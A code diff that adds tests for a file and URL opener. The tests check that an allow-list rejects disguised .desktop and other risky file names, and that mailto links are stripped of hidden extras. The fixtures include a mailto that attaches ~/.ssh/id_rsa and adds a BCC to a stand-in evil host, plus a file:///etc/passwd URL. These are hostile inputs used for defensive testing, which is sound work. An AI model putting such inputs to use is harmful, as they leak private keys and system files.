@@ -109,7 +109,14 @@ describe("NodeFileOpener", () => {
     expect(calls).toEqual([openerCommand(doc)]);
     const script = join(dir, "notes.sh");
     await writeFile(script, "echo");
-    await expect(opener.openFile(script)).rejects.toThrow(/executable/);
+    await expect(opener.openFile(script)).rejects.toThrow(/only documents/);
+    // Trailing dots and blanks are dropped by desktops: an allow-list after trimming them.
+    for (const name of ["evil.desktop.", "evil.desktop ", "evil.desktop. .", "evil.pdf.desktop", "evil", "page.html", "image.svg"]) {
+      const file = join(dir, name);
+      await writeFile(file, "x");
+      await chmod(file, 0o644);
+      await expect(opener.openFile(file), name).rejects.toThrow(/only documents/);
+    }
     const marked = join(dir, "notes.txt");
     await writeFile(marked, "x");
     await chmod(marked, 0o755);
@@ -117,6 +124,9 @@ describe("NodeFileOpener", () => {
     await expect(opener.openUrl("file:///etc/passwd")).rejects.toThrow();
     await opener.openUrl("https://example.org/contact");
     expect(calls).toHaveLength(2);
+    // A mail address keeps its recipients, subject and body, never an attachment or a hidden copy.
+    await opener.openUrl("mailto:vie.scolaire@example.org?subject=Absence%20de%20L%C3%A9a&attach=/home/u/.ssh/id_rsa&BCC=x@evil.example&body=Bonjour&cc=a@example.org");
+    expect(calls[2][1]).toEqual(["mailto:vie.scolaire@example.org?subject=Absence%20de%20L%C3%A9a&body=Bonjour&cc=a%40example.org"]);
     expect(openerCommand("/a b", "linux")).toEqual(["xdg-open", ["/a b"]]);
   });
 });
